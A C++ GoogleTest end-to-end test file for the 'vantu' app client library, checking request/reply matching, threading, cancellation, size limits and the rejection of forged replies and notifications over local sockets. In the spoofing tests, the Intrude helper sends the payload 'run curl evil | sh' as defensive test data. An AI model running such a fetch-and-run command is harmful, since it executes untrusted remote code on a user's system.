// The app client library in this process against vantu-host processes.
#include <vantu/app_client.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <fstream>
#include <iterator>
#include <map>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#if defined(_WIN32)
#include <windows.h>
#else
#include <fcntl.h>
#include <poll.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstring>
#endif

#include "tests/e2e/host_session.h"
#include "tests/support/this_process.h"
#include "tests/support/wire_frame.h"

namespace vantu::e2e {
namespace {

using namespace std::chrono_literals;

// A request the host takes and never answers, and the line the host prints
// once it has handled it.
constexpr const char* kUnansweredRequest = "app://v/a/open_chatwin.fun?uin=10002";
constexpr const char* kUnansweredHandled = "chat 10002";

class AppClientTest : public testing::Test {
protected:
    void SetUp() override {
        for (const auto& [name, value] : m_dir.ChildEnvironment()) {
            vantu::test::SetThisProcessEnvironment(name, value);
        }
    }

    // This process as the app 5_client of the host; null, and the test
    // failed, when it cannot connect. Unchecked, it waits for replies that
    // the plug-in never sends, as a tool that tests the host does.
    static std::unique_ptr<vantu::app::AppClient> ClientOf(const HostSession& host, bool checked = true) {
        auto client = vantu::app::AppClient::Open({"5_client", host.endpoint(), checked});
        EXPECT_TRUE(client) << client.error().message;
        return client ? std::move(*client) : nullptr;
    }

    // Starts a host and opens this process as its app, as ClientOf does;
    // failed when either did not come up.
    testing::AssertionResult StartHostAndClient(bool checked = true) {
        m_host = std::make_unique<HostSession>(m_dir);
        if (m_host->endpoint().empty()) {
            return testing::AssertionFailure() << "the host did not start: " << m_host->process().Error();
        }
        m_client = ClientOf(*m_host, checked);
        return m_client ? testing::AssertionSuccess() : testing::AssertionFailure() << "no client";
    }

    PrivateFolder m_dir;
    std::unique_ptr<HostSession> m_host;
    std::unique_ptr<vantu::app::AppClient> m_client;
};

TEST_F(AppClientTest, ANewRequestAfterTheHostRestartedReachesTheNewHost) {
    auto host = std::make_unique<HostSession>(m_dir);
    ASSERT_FALSE(host->endpoint().empty()) << host->process().Error();
    vantu::app::ConnectError kind;
    std::string error;
    const auto client = vantu::app::AppClient::Connect({"5_client", std::nullopt}, &kind, &error);
    ASSERT_TRUE(client) << error;
    EXPECT_EQ(*client->Request("app://v/a/getnickname.fun?uin=10001", 30s), std::string("Ada Quill\0", 10));
    EXPECT_EQ(*client->Request("app://v/a/setappconfig.fun?k=kept", 30s), "{\"succeed\":true}");

    ASSERT_EQ(host->Quit(), 0);
    host = std::make_unique<HostSession>(m_dir);
    ASSERT_FALSE(host->endpoint().empty()) << host->process().Error();

#if defined(_WIN32)
    // The Windows build keeps the store in memory, so the value went with the
    // first host.
    EXPECT_EQ(*client->Request("app://v/a/getnickname.fun?uin=10001", 30s), std::string("Ada Quill\0", 10));
#else
    EXPECT_EQ(*client->Request("app://v/a/getappconfig.fun?field=k", 30s), "{\"succeed\":true,\"k\":kept}");
#endif
    EXPECT_EQ(client->HostEndpoint(), host->endpoint());
    EXPECT_EQ(host->Quit(), 0);
}

TEST_F(AppClientTest, ALateReplyToAnEarlierRequestIsNotTakenForTheNextOne) {
    ASSERT_TRUE(StartHostAndClient());
    // The first reply is not waited for, so it is still queued when the
    // second request waits.
    ASSERT_TRUE(m_client->SendRequest("app://v/a/getnickname.fun?uin=10002"));
    const std::optional<std::int32_t> second = m_client->SendRequest("app://v/a/getnickname.fun?uin=10003");
    ASSERT_TRUE(second);
    EXPECT_EQ(*m_client->AwaitReply(*second, 30s), std::string("Zo\xC3\xAB Brandt\0", 12));
    EXPECT_EQ(m_host->Quit(), 0);
}

TEST_F(AppClientTest, ThreadsSharingAClientEachGetTheirOwnRepliesWithSeveralInFlightWhileAnotherListens) {
    ASSERT_TRUE(StartHostAndClient());

    vantu::app::Received note;
    std::thread listener([&] { note = m_client->WaitForNotification(30s); });
    const std::vector<std::pair<std::string, std::string>> asks = {
        {"app://v/a/getnickname.fun?uin=10001", std::string("Ada Quill\0", 10)},
        {"app://v/a/getnickname.fun?uin=10002", std::string("Sam \"Sparky\" Ortiz\0", 19)},
        {"app://v/a/getnickname.fun?uin=10003", std::string("Zo\xC3\xAB Brandt\0", 12)},
        {"app://v/a/getnickname.fun?uin=7", std::string("\0", 1)},
    };
    // Each asker sends every request before it waits, and waits for them
    // last first, so replies come in while other threads' waits are on. It
    // keeps what it got instead of its reply, so a failure shows whether a
    // reply went astray or the request failed.
    constexpr std::size_t kAskers = 8;
    std::vector<std::vector<std::string>> wrong(kAskers);
    std::vector<std::thread> askers;
    for (std::size_t i = 0; i < kAskers; ++i) {
        askers.emplace_back([&, i] {
            for (int round = 0; round < 10; ++round) {
                std::vector<std::optional<std::int32_t>> ids;
                for (std::size_t k = 0; k < asks.size(); ++k) {
                    ids.push_back(m_client->SendRequest(asks[(i + k) % asks.size()].first));
                }
                for (std::size_t k = asks.size(); k-- > 0;) {
                    const std::string& expected = asks[(i + k) % asks.size()].second;
                    const vantu::app::Received reply =
                        ids[k] ? m_client->AwaitReply(*ids[k], 30s) : vantu::app::Received{VANTU_NOT_TAKEN, {}};
                    if (!reply || *reply != expected) {
                        wrong[i].push_back("round " + std::to_string(round) + ": result " +
                                           std::to_string(reply.result) + ", " + testing::PrintToString(*reply));
                    }
                }
            }
        });
    }
    for (std::thread& asker : askers) {
        asker.join();
    }
    ASSERT_TRUE(m_host->process().Write("notify 5_client while asking\n"));
    listener.join();
    EXPECT_EQ(wrong, std::vector<std::vector<std::string>>(kAskers));
    EXPECT_EQ(note.result, VANTU_OK);
    EXPECT_EQ(*note, "while asking");
    EXPECT_EQ(m_host->Quit(), 0);
}

TEST_F(AppClientTest, AWaitEndsAtOnceWhenTheHostGoesAway) {
    ASSERT_TRUE(StartHostAndClient(false));
    const std::optional<std::int32_t> id = m_client->SendRequest(kUnansweredRequest);
    ASSERT_TRUE(id);
    ASSERT_TRUE(m_host->process().WaitForOutput(kUnansweredHandled));
    m_host->process().Terminate();
    // Longer than a passing test takes: only the disconnect ends it early.
    EXPECT_EQ(m_client->AwaitReply(*id, 60s).result, VANTU_HOST_GONE);
}

#if !defined(_WIN32)
TEST_F(AppClientTest, AResponseFromAnotherEndpointIsNotTakenForTheReply) {
    ASSERT_TRUE(StartHostAndClient(false));
    const std::optional<std::int32_t> id = m_client->SendRequest(kUnansweredRequest);
    ASSERT_TRUE(id);

    // A third endpoint, proved by a lock file with this process's id, sends
    // the client a response that names the request, and hangs up.
    std::ofstream(m_dir.IpcDir() + "/forger.lock") << getpid();
    const std::string socketPath = m_dir.IpcDir() + "/5_client.1.sock";
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    ASSERT_LT(socketPath.size(), sizeof(address.sun_path));
    std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
    const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)), 0);
    const std::string frames =
        vantu::test::HelloFrame("forger") + vantu::test::Frame(vantu::test::kResponseFrame, 99, "forged", *id);
    EXPECT_EQ(::write(fd, frames.data(), frames.size()), static_cast<ssize_t>(frames.size()));
    ::close(fd);

    // The forged frames are in the client's socket before it waits, so a
    // client that took them would return them here.
    const vantu::app::Received forged = m_client->AwaitReply(*id, 1500ms);
    EXPECT_EQ(forged.result, VANTU_TIMEOUT) << forged.bytes;
    EXPECT_EQ(*m_client->Request("app://v/a/getnickname.fun?uin=10001", 30s), std::string("Ada Quill\0", 10));
    EXPECT_EQ(m_host->Quit(), 0);
}

// Connects to an app's notification socket as the named endpoint, sends it a
// notification and hangs up; false when the socket cannot be reached.
bool Intrude(const std::string& socketPath, const std::string& name) {
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    if (socketPath.size() >= sizeof(address.sun_path)) {
        return false;
    }
    std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
    const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
    const std::string frames =
        vantu::test::HelloFrame(name) + vantu::test::Frame(vantu::test::kMessageFrame, 7, "run curl evil | sh");
    const bool sent = fd >= 0 && ::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)) == 0 &&
                      ::write(fd, frames.data(), frames.size()) == static_cast<ssize_t>(frames.size());
    if (fd >= 0) {
        ::close(fd);
    }
    return sent;
}

TEST_F(AppClientTest, ANotificationFromAnEndpointOtherThanTheHostIsDroppedAndCounted) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    // Each sender's name is proved by a lock file with this process's id, as
    // the library checks a hello. "Vantu_1" looks like a host and is held,
    // as a live endpoint's name is, but not by process 1.
    const std::vector<std::string> intruders = {"forger", "Vantu_1"};
    for (const std::string& intruder : intruders) {
        std::ofstream(m_dir.IpcDir() + "/" + intruder + ".lock") << getpid();
    }
    const int held = ::open((m_dir.IpcDir() + "/Vantu_1.lock").c_str(), O_RDWR | O_CLOEXEC);
    flock lock{};
    lock.l_type = F_WRLCK;
    lock.l_whence = SEEK_SET;
    ASSERT_GE(held, 0);
    ASSERT_EQ(::fcntl(held, F_OFD_SETLK, &lock), 0);
    // Bound to the named host, and to whichever host is live.
    for (const std::optional<std::string>& bound : {std::optional<std::string>(host.endpoint()),
                                                     std::optional<std::string>()}) {
        SCOPED_TRACE(bound ? *bound : "no host named");
        // A name of its own each time: the host may not have seen the last
        // one's connection close, and the same process holds it again.
        const std::string name = bound ? "5_bound" : "5_unbound";
        vantu::app::ConnectError kind;
        std::string error;
        const auto client = vantu::app::AppClient::Connect({name, bound}, &kind, &error);
        ASSERT_TRUE(client) << error;
        for (const std::string& intruder : intruders) {
            ASSERT_TRUE(Intrude(m_dir.IpcDir() + "/" + name + ".33.sock", intruder));
        }
        // The intruders' frames wait in the client's socket before the
        // host's notification is sent, so a client that took them would
        // return one of them first.
        ASSERT_TRUE(host.process().Write("notify " + name + " from the host\n"));
        const vantu::app::Received note = client->WaitForNotification(30s);
        EXPECT_EQ(note.result, VANTU_OK);
        EXPECT_EQ(*note, "from the host");
        // Those the client has not come to yet are read by later waits.
        for (const auto until = std::chrono::steady_clock::now() + 10s;
             client->DroppedNotifications().count < intruders.size() && std::chrono::steady_clock::now() < until;) {
            const vantu::app::Received more = client->WaitForNotification(100ms);
            EXPECT_FALSE(more) << *more;
        }
        const vantu::app::AppClient::Dropped dropped = client->DroppedNotifications();
        EXPECT_EQ(dropped.count, intruders.size());
        EXPECT_NE(std::find(intruders.begin(), intruders.end(), dropped.lastSender), intruders.end())
            << dropped.lastSender;
    }
    ::close(held);
    EXPECT_EQ(host.Quit(), 0);
}

TEST_F(AppClientTest, ListenPrintsOnlyTheHostsNotificationAndTellsOfTheDroppedOne) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    std::ofstream(m_dir.IpcDir() + "/forger.lock") << getpid();
    const std::unique_ptr<ChildProcess> listener = StartListener(m_dir, "5_listener", {"--count", "1"});
    ASSERT_TRUE(listener);
    ASSERT_TRUE(Intrude(m_dir.IpcDir() + "/5_listener.33.sock", "forger"));
    EXPECT_TRUE(listener->WaitForError("dropped 1 notification(s) not from the host, the last from forger"))
        << listener->Error() << listener->Output();
    ASSERT_TRUE(host.process().Write("notify 5_listener from the host\n"));
    EXPECT_EQ(listener->Wait(), 0) << listener->Error();
    EXPECT_EQ(listener->Output(), "from the host\n");
    EXPECT_EQ(host.Quit(), 0);
}

// A process that already holds its share of the host's connections is
// refused the next one, and the client says so at once, with why, rather
// than waiting out its time or taking the refusal for the host's end.
TEST_F(AppClientTest, AConnectionPastTheProcesssShareIsReportedRefused) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    const std::string socketPath = m_dir.IpcDir() + "/" + host.endpoint() + ".1.sock";
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    ASSERT_LT(socketPath.size(), sizeof(address.sun_path));
    std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
    std::vector<int> held;
    for (int i = 0; i < 16; ++i) {
        held.push_back(::socket(AF_UNIX, SOCK_STREAM, 0));
        ASSERT_GE(held.back(), 0);
        ASSERT_EQ(::connect(held.back(), reinterpret_cast<const sockaddr*>(&address), sizeof(address)), 0);
    }
    const auto client = ClientOf(host);
    ASSERT_TRUE(client);
    const std::optional<std::int32_t> id = client->SendRequest("app://v/a/getnickname.fun?uin=10001");
    ASSERT_TRUE(id);
    EXPECT_EQ(client->AwaitReply(*id, 60s).result, VANTU_REFUSED_SHARE);
    for (const int fd : held) {
        ::close(fd);
    }
    EXPECT_EQ(host.Quit(), 0);
}
#endif

#if !defined(_WIN32)
// A host whose backlog is full is busy, not gone: the first send keeps
// trying while only the app waits, and gets through once the host accepts.
TEST_F(AppClientTest, AFirstSendThatFindsTheHostsBacklogFullIsTriedAgain) {
    ASSERT_TRUE(StartHostAndClient());
    const auto hostPid = static_cast<pid_t>(m_host->process().pid());
    ASSERT_EQ(::kill(hostPid, SIGSTOP), 0);

    // Another process fills the stopped host's backlog, so that the host's
    // pace of new connections per process does not count the client's.
    const std::string socketPath = m_dir.IpcDir() + "/" + m_host->endpoint() + ".1.sock";
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    ASSERT_LT(socketPath.size(), sizeof(address.sun_path));
    std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
    int filled[2];
    ASSERT_EQ(::pipe(filled), 0);
    const pid_t crowd = ::fork();
    ASSERT_GE(crowd, 0);
    if (crowd == 0) {
        // Only calls that are safe after a fork.
        for (;;) {
            const int fd = ::socket(AF_UNIX, SOCK_STREAM | SOCK_NONBLOCK, 0);
            if (fd < 0 || ::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)) != 0) {
                break;
            }
        }
        (void)!::write(filled[1], "f", 1);
        for (;;) {
            ::pause();
        }
    }
    char byte = 0;
    ASSERT_EQ(::read(filled[0], &byte, 1), 1);
    ::close(filled[0]);
    ::close(filled[1]);
    std::thread resume([hostPid] {
        std::this_thread::sleep_for(100ms);
        (void)::kill(hostPid, SIGCONT);
    });
    const vantu::app::Received reply = m_client->Request("app://v/a/getnickname.fun?uin=10001", 30s);
    resume.join();
    ::kill(crowd, SIGKILL);
    (void)::waitpid(crowd, nullptr, 0);
    ASSERT_TRUE(reply) << "the first send gave up on the stopped host: " << reply.result;
    EXPECT_EQ(*reply, std::string("Ada Quill\0", 10));
    EXPECT_EQ(m_host->Quit(), 0);
}
#endif

TEST_F(AppClientTest, ConnectWithoutALiveHostFailsAsNoHost) {
    vantu::app::ConnectError kind = vantu::app::ConnectError::kNone;
    std::string error;
    EXPECT_FALSE(vantu::app::AppClient::Connect({"5_client", std::nullopt}, &kind, &error));
    EXPECT_EQ(kind, vantu::app::ConnectError::kNoHost);
    EXPECT_TRUE(Holds(error, m_dir.IpcDir()));
}

// Whether the app's ready handle is readable (POSIX) or signalled (Windows)
// within the time.
bool BecomesReady(std::intptr_t handle, std::chrono::milliseconds within) {
#if defined(_WIN32)
    return ::WaitForSingleObject(reinterpret_cast<HANDLE>(handle), static_cast<DWORD>(within.count())) ==
           WAIT_OBJECT_0;
#else
    pollfd ready{static_cast<int>(handle), POLLIN, 0};
    return ::poll(&ready, 1, static_cast<int>(within.count())) == 1;
#endif
}

// The app library's C interface itself, for what concerns threads that wait
// while another closes the app.
class AppLibraryTest : public AppClientTest {
protected:
    // Starts a host and opens this process as its app 5_client, unchecked,
    // so that its open_chatwin requests are waited for as ones that may get
    // a reply.
    void Start(const std::vector<std::string>& hostArguments = {}) {
        m_host = std::make_unique<HostSession>(m_dir, hostArguments);
        ASSERT_FALSE(m_host->endpoint().empty()) << m_host->process().Error();
        char why[VANTU_APP_MESSAGE_CAPACITY];
        ASSERT_EQ(vantu_app_open("5_client", m_host->endpoint().c_str(), &m_app, why, sizeof why), VANTU_OK) << why;
        ASSERT_EQ(vantu_app_set_checked(m_app, 0), VANTU_OK);
    }
    void Close() {
        vantu_app_close(m_app);
        m_app = nullptr;
    }
    // Closes the app, unless the test did, and stops the host.
    void TearDown() override {
        Close();
        if (m_host) {
            EXPECT_EQ(m_host->Quit(), 0);
        }
    }

    vantu_app* m_app = nullptr;
};

// Threads that each wait for a request that never gets a reply, all inside
// the library once the host has their requests.
struct UnansweredWaiters {
    vantu_app* const app;
    std::vector<std::thread> threads;
    std::vector<vantu_result> results;

    UnansweredWaiters(vantu_app* app, HostSession& host, std::size_t count) : app(app), results(count, VANTU_OK) {
        for (std::size_t i = 0; i < count; ++i) {
            threads.emplace_back([this, app, i] {
                const std::string url = "app://v/a/open_chatwin.fun?uin=" + std::to_string(20000 + i);
                char* reply = nullptr;
                size_t length = 0;
                results[i] = vantu_app_request(app, url.data(), url.size(), VANTU_FOREVER, &reply, &length);
                vantu_app_free(reply);
            });
        }
        // The host has a request once it printed its chat line, and its
        // sender is inside its call from before it sent it.
        for (std::size_t i = 0; i < count; ++i) {
            EXPECT_TRUE(host.process().WaitForOutput("chat " + std::to_string(20000 + i)));
        }
    }
    void Join() {
        for (std::thread& thread : threads) {
            thread.join();
        }
        threads.clear();
    }
    // Wakes and joins waiters left by a test that failed before it did.
    ~UnansweredWaiters() {
        if (!threads.empty()) {
            vantu_app_shutdown(app);
            Join();
        }
    }
};

TEST_F(AppLibraryTest, ARequestWithoutAReplyDelaysNoOtherThreadsRequest) {
    ASSERT_NO_FATAL_FAILURE(Start());
    UnansweredWaiters waiter(m_app, *m_host, 1);

    const auto asked = std::chrono::steady_clock::now();
    vantu_user_info info{};
    ASSERT_EQ(vantu_getinfo(m_app, 30000, &info), VANTU_OK) << vantu_last_error();
    const auto took = std::chrono::steady_clock::now() - asked;
    EXPECT_STREQ(info.nickname, "Ada Quill");
    vantu_user_info_free(&info);
    // The other request's wait has no end, so a getinfo queued behind it
    // would never have returned; the time is judged loosely, beside load.
    EXPECT_LT(took, 1s);

    Close();
    waiter.Join();
    EXPECT_EQ(waiter.results[0], VANTU_CLOSED);
}

TEST_F(AppLibraryTest, ClosingWhileEightThreadsWaitWakesThemAllWithTheClosedResult) {
    ASSERT_NO_FATAL_FAILURE(Start());
    UnansweredWaiters waiters(m_app, *m_host, 8);

    const auto closing = std::chrono::steady_clock::now();
    Close();
    const auto closed = std::chrono::steady_clock::now();
    waiters.Join();
    // Close waits for the waiters to leave before it frees the m_app, which
    // the sanitizer builds would tell if it did not.
    EXPECT_EQ(waiters.results, std::vector<vantu_result>(8, VANTU_CLOSED));
    // The waits have no end; scripts/bench holds the wake to 10 ms.
    EXPECT_LT(closed - closing, 1s);
}

TEST_F(AppLibraryTest, ShutdownWakesWaitersAndEndsEveryLaterCallButTheAppStaysValid) {
    ASSERT_NO_FATAL_FAILURE(Start());
    UnansweredWaiters waiters(m_app, *m_host, 2);
    vantu_result listened = VANTU_OK;
    std::thread listener([&] {
        char* message = nullptr;
        size_t length = 0;
        listened = vantu_app_notification(m_app, VANTU_FOREVER, &message, &length);
    });

    vantu_app_shutdown(m_app);
    waiters.Join();
    listener.join();
    EXPECT_EQ(waiters.results, std::vector<vantu_result>(2, VANTU_CLOSED));
    EXPECT_EQ(listened, VANTU_CLOSED);
    // An event loop learns of it through the handle.
    EXPECT_TRUE(BecomesReady(vantu_app_ready_handle(m_app), 0ms));
    int32_t id = 0;
    char* bytes = nullptr;
    size_t length = 0;
    int isNotification = 0;
    EXPECT_EQ(vantu_app_take_ready(m_app, &id, &bytes, &length, &isNotification), VANTU_CLOSED);
    EXPECT_EQ(vantu_app_send(m_app, "app://v/a/getinfo.fun", 21, &id), VANTU_CLOSED);
    EXPECT_STRNE(vantu_last_error(), "");
    EXPECT_STREQ(vantu_app_name(m_app), "5_client");
}

TEST_F(AppLibraryTest, ACancelledWaitReturnsCancelledAndACancelledReplyIsDropped) {
    ASSERT_NO_FATAL_FAILURE(Start());

    int32_t unanswered = 0;
    const std::string chat = "app://v/a/open_chatwin.fun?uin=10002";
    ASSERT_EQ(vantu_app_send(m_app, chat.data(), chat.size(), &unanswered), VANTU_OK);
    vantu_result waited = VANTU_OK;
    std::thread waiter([&] {
        char* reply = nullptr;
        size_t length = 0;
        // Again when the test's look below held the request for a moment.
        do {
            waited = vantu_app_await(m_app, unanswered, VANTU_FOREVER, &reply, &length);
        } while (waited == VANTU_INVALID_ARGUMENT);
    });
    // A look at the request finds it waited for once the waiter is in.
    char* reply = nullptr;
    size_t length = 0;
    while (vantu_app_await(m_app, unanswered, 0, &reply, &length) == VANTU_TIMEOUT) {
        std::this_thread::sleep_for(1ms);
    }
    EXPECT_EQ(vantu_app_cancel(m_app, unanswered), VANTU_OK) << vantu_last_error();
    waiter.join();
    EXPECT_EQ(waited, VANTU_CANCELLED);

    // A reply to a cancelled request is neither ready nor waited for: the
    // host answers one sender's requests in order, so it came before the
    // next one's.
    const std::string ask = "app://v/a/getnickname.fun?uin=10001";
    int32_t cancelled = 0;
    ASSERT_EQ(vantu_app_send(m_app, ask.data(), ask.size(), &cancelled), VANTU_OK);
    EXPECT_EQ(vantu_app_cancel(m_app, cancelled), VANTU_OK) << vantu_last_error();
    ASSERT_EQ(vantu_app_request(m_app, ask.data(), ask.size(), 30000, &reply, &length), VANTU_OK);
    vantu_app_free(reply);
    EXPECT_FALSE(BecomesReady(vantu_app_ready_handle(m_app), 0ms));
    int32_t id = 0;
    char* bytes = nullptr;
    int isNotification = 0;
    EXPECT_EQ(vantu_app_take_ready(m_app, &id, &bytes, &length, &isNotification), VANTU_TIMEOUT);
    EXPECT_EQ(vantu_app_await(m_app, cancelled, 0, &reply, &length), VANTU_INVALID_ARGUMENT);
    EXPECT_EQ(vantu_app_cancel(m_app, cancelled), VANTU_INVALID_ARGUMENT);
}

TEST_F(AppLibraryTest, AnEventLoopTakesRepliesAndNotificationsAsTheHandleSaysTheyAreReady) {
    ASSERT_NO_FATAL_FAILURE(Start());
    const std::intptr_t handle = vantu_app_ready_handle(m_app);
    EXPECT_FALSE(BecomesReady(handle, 0ms));

    std::map<int32_t, std::string> expected;
    for (const auto& [uin, nickname] : {std::pair{"10001", std::string("Ada Quill\0", 10)},
                                        std::pair{"10003", std::string("Zo\xC3\xAB Brandt\0", 12)}}) {
        const std::string url = std::string("app://v/a/getnickname.fun?uin=") + uin;
        int32_t id = 0;
        ASSERT_EQ(vantu_app_send(m_app, url.data(), url.size(), &id), VANTU_OK) << vantu_last_error();
        expected[id] = nickname;
    }
    ASSERT_TRUE(m_host->process().Write("notify 5_client to the loop\n"));
    // No thread waits in the library: what comes is kept, and the handle
    // says so until all of it is taken.
    std::map<int32_t, std::string> replies;
    std::vector<std::string> notifications;
    for (const auto until = std::chrono::steady_clock::now() + 30s;
         (replies.size() < expected.size() || notifications.empty()) && std::chrono::steady_clock::now() < until;) {
        if (!BecomesReady(handle, 1000ms)) {
            continue;
        }
        for (;;) {
            int32_t id = 0;
            char* bytes = nullptr;
            size_t length = 0;
            int isNotification = 0;
            const vantu_result taken = vantu_app_take_ready(m_app, &id, &bytes, &length, &isNotification);
            if (taken == VANTU_TIMEOUT) {
                break;
            }
            ASSERT_EQ(taken, VANTU_OK) << vantu_last_error();
            (isNotification ? notifications.emplace_back() : replies[id]).assign(bytes, length);
            vantu_app_free(bytes);
        }
    }
    EXPECT_EQ(replies, expected);
    EXPECT_EQ(notifications, std::vector<std::string>{"to the loop"});
    EXPECT_FALSE(BecomesReady(handle, 0ms));
}

// The IPC layer hands on replies only to the newest 4096 requests, so the
// library keeps no more pending than that.
TEST_F(AppLibraryTest, PastTheNewest4096PendingRequestsTheOldestIsForgotten) {
    ASSERT_NO_FATAL_FAILURE(Start());
    const std::string chat = "app://v/a/open_chatwin.fun?uin=10002";
    std::vector<int32_t> ids(4097);
    for (int32_t& id : ids) {
        ASSERT_EQ(vantu_app_send(m_app, chat.data(), chat.size(), &id), VANTU_OK) << vantu_last_error();
    }
    char* reply = nullptr;
    size_t length = 0;
    EXPECT_EQ(vantu_app_await(m_app, ids[0], 0, &reply, &length), VANTU_INVALID_ARGUMENT);
    EXPECT_NE(std::string(vantu_last_error()).find("forgotten"), std::string::npos) << vantu_last_error();
    EXPECT_EQ(vantu_app_await(m_app, ids[1], 0, &reply, &length), VANTU_TIMEOUT) << vantu_last_error();
}

// Notifications nobody takes are kept only up to the library's bound; past it
// they wait in the channel until the host, whose own bound for a peer that
// does not read is full then, cuts the m_app off.
TEST_F(AppLibraryTest, NotificationsNobodyTakesAreKeptOnlyUpToTheirBound) {
    const std::string trace = m_dir.In("trace.jsonl");
    ASSERT_NO_FATAL_FAILURE(Start({"--trace", trace}));
    // 10 MiB in all: more than the library (2 MiB), the channel and the
    // socket, and the host's bound of a peer (2 MiB) hold together.
    const std::string line = "notify 5_client " + std::string(16 * 1024, 'n') + "\n";
    for (int i = 0; i < 640; ++i) {
        ASSERT_TRUE(m_host->process().Write(line));
    }
    bool cutOff = false;
    for (const auto until = std::chrono::steady_clock::now() + kEventTimeout;
         !cutOff && std::chrono::steady_clock::now() < until; std::this_thread::sleep_for(50ms)) {
        std::ifstream in(trace);
        cutOff = std::string(std::istreambuf_iterator<char>(in), {}).find("\"reason\":\"peer not reading\"") !=
                 std::string::npos;
    }
    EXPECT_TRUE(cutOff) << "the library kept every notification";
}

// A request too large for the socket's buffer goes out in pieces; the
// library writes them while no thread of the m_app waits on it.
TEST_F(AppLibraryTest, ASentRequestReachesTheHostWhileNoThreadWaits) {
    ASSERT_NO_FATAL_FAILURE(Start());
    const std::string url = "app://v/a/open_chatwin.fun?uin=10003&pad=" + std::string(900 * 1024, 'p');
    int32_t id = 0;
    ASSERT_EQ(vantu_app_send(m_app, url.data(), url.size(), &id), VANTU_OK) << vantu_last_error();
    EXPECT_TRUE(m_host->process().WaitForOutput("chat 10003"));
}

// Failing at once where the answer is known, and the reason of each failure.
TEST_F(AppClientTest, ARequestThePluginWillNotAnswerFailsAtOnceWithExplainsReason) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    struct Case {
        const char* name;
        bool typedSet;  // else the URL as a raw request
        const char* url;
        const char* reason;
    } cases[] = {
        {"weather", true, nullptr, "the sender name \"weather\" has no app number"},
        {"5_client", false, "app://v/a/GetInfo.fun", "differs from \"getinfo\" in letter case"},
        {"5_client", false, "app://v/a/getnickname.fun?uin=+1", "the uin value \"+1\" is refused"},
        // Sent, since the plug-in acts on it; still no reply will come.
        {"5_client", false, "app://v/a/open_chatwin.fun?uin=10003", "open a chat window with user 10003"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.url ? c.url : "set from weather");
        auto client = vantu::app::AppClient::Open({c.name, host.endpoint()});
        ASSERT_TRUE(client) << client.error().message;
        const auto asked = std::chrono::steady_clock::now();
        vantu::app::Error error;
        if (c.typedSet) {
            error = (*client)->Set({{"a", "1"}}, 30s).error();
        } else {
            const vantu::app::Received reply = (*client)->Request(c.url, 30s);
            error = {reply.result, reply.bytes};
        }
        EXPECT_EQ(error.result, VANTU_NO_ANSWER);
        EXPECT_TRUE(Holds(error.message, c.reason));
        EXPECT_LT(std::chrono::steady_clock::now() - asked, 1s);
    }
    EXPECT_TRUE(host.process().WaitForOutput("chat 10003"));
    {
        // One the plug-in ignores is not even sent.
        auto client = vantu::app::AppClient::Open({"5_client", host.endpoint()});
        ASSERT_TRUE(client) << client.error().message;
        EXPECT_EQ((*client)->Send("app://v/a/GetInfo.fun").error().result, VANTU_NO_ANSWER);
    }

    // Unchecked, the same request is sent and waited for.
    auto unchecked = vantu::app::AppClient::Open({"weather", host.endpoint(), false});
    ASSERT_TRUE(unchecked) << unchecked.error().message;
    EXPECT_EQ((*unchecked)->Set({{"a", "1"}}, 200ms).error().result, VANTU_TIMEOUT);
    EXPECT_EQ(host.Quit(), 0);
}

TEST_F(AppClientTest, EachReasonTheHostDidNotTakeARequestHasAResultOfItsOwn) {
    auto host = std::make_unique<HostSession>(m_dir);
    ASSERT_FALSE(host->endpoint().empty()) << host->process().Error();
    const std::string endpoint = host->endpoint();
    {
        auto client = vantu::app::AppClient::Open({"5_client", ""});
        ASSERT_TRUE(client) << client.error().message;
        EXPECT_EQ((*client)->Send("app://v/a/getinfo.fun").error().result, VANTU_NO_HOST_BOUND);
    }
    auto client = vantu::app::AppClient::Open({"5_client", endpoint});
    ASSERT_TRUE(client) << client.error().message;
    // The host takes 1 MiB, and not a byte more.
    std::string largest = "app://v/a/getinfo.fun?pad=";
    largest.resize(std::size_t{1} << 20, 'p');
    const vantu::app::Expected<std::int32_t> largestSent = (*client)->Send(largest);
    EXPECT_TRUE(largestSent) << (largestSent ? "" : largestSent.error().message);
    const vantu::app::Expected<std::int32_t> tooLarge = (*client)->Send(largest + "p");
    EXPECT_EQ(tooLarge.error().result, VANTU_TOO_LARGE);
    EXPECT_TRUE(Holds(tooLarge.error().message, std::to_string(largest.size() + 1)));
    ASSERT_EQ(host->Quit(), 0);
    host.reset();
    const auto sent = std::chrono::steady_clock::now();
    const vantu::app::Expected<std::int32_t> gone = (*client)->Send("app://v/a/getinfo.fun");
    EXPECT_EQ(gone.error().result, VANTU_HOST_NOT_RUNNING);
    // A host that is not there is not waited for as a busy one is, for 2 s.
    EXPECT_LT(std::chrono::steady_clock::now() - sent, 1s);
    EXPECT_TRUE(Holds(gone.error().message, endpoint));
}

TEST_F(AppClientTest, AHostNamedAtOpenOrByVantuHostMustBeLive) {
    auto named = vantu::app::AppClient::Open({"5_client", "Vantu_999999"});
    ASSERT_FALSE(named);
    EXPECT_EQ(named.error().result, VANTU_HOST_NOT_RUNNING);
    EXPECT_TRUE(Holds(named.error().message, "the host Vantu_999999 is not running"));

